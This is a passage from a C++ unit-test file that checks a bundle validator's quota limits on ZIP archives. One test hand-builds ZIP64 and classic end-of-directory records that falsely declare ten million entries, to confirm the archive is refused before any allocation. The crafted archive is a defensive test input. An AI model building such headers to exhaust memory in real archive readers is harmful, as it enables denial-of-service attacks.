        {"Deck/", ""},
        with_declared_size({"Deck/a.mp3", std::string(1 << 20, '\0'), 200}, 1)},
       ""},
  };
  std::vector<std::vector<FixtureEntry>> archives;
  for (const Case& c : cases) archives.push_back(c.entries);
  const std::vector<std::string> zips = testing::make_zips(archives);
  for (size_t i = 0; i < zips.size(); ++i) {
    const Case& c = cases[i];
    SCOPED_TRACE(c.label);
    auto result = validate_bundle(bundle_of(zips[i]), SyncLimits{});
    if (c.message.empty()) {
      EXPECT_TRUE(result.ok()) << result.error().message();
    } else {
      ASSERT_FALSE(result.ok());
      EXPECT_EQ(result.error().kind(), Kind::QuotaExceeded);
      EXPECT_EQ(result.error().detail(), c.message);
    }
  }
}

// An archive that only declares a huge entry count: the count is refused from the end
// records, before a ZIP library reads (and allocates for) the whole directory.
TEST(ValidateBundle, DeclaredEntryCountIsRefusedBeforeOpening) {
  // Encodes value as width little-endian bytes, lowest byte first, for hand-building ZIP records.
  const auto le = [](uint64_t value, int width) {
    std::string out;
    for (int i = 0; i < width; ++i) out.push_back(static_cast<char>((value >> (8 * i)) & 0xFF));
    return out;
  };
  const uint64_t declared = 10000000;
  // ZIP64 end of central directory record, its locator, then the classic end record
  // pointing onward with 0xFFFF entries.
  const std::string zip64_end = "PK\x06\x06" + le(44, 8) + le(45, 2) + le(45, 2) + le(0, 4) +
                                le(0, 4) + le(declared, 8) + le(declared, 8) +
                                le(declared * 46, 8) + le(0, 8);
  // The locator points to the ZIP64 end record at offset 0 on disk 0, out of 1 disk.
  const std::string locator = "PK\x06\x07" + le(0, 4) + le(0, 8) + le(1, 4);
  // The 0xFFFF counts and 0xFFFFFFFF size and offset send a reader on to the ZIP64 record. No
  // central directory follows, so only the declared count can cause the refusal.
  const std::string end = "PK\x05\x06" + le(0, 2) + le(0, 2) + le(0xFFFF, 2) + le(0xFFFF, 2) +
                          le(0xFFFFFFFF, 4) + le(0xFFFFFFFF, 4) + le(0, 2);
  auto result = validate_bundle(bundle_of(zip64_end + locator + end), SyncLimits{});
  ASSERT_FALSE(result.ok());
  EXPECT_EQ(result.error().kind(), Kind::QuotaExceeded);
  // 20000 is the default entry limit; 10000000 is read from the ZIP64 end record rather than the
  // classic one.
  EXPECT_EQ(result.error().detail(), "bundle contains 10000000 entries, limit is 20000");
}

}  // namespace
}  // namespace feruna
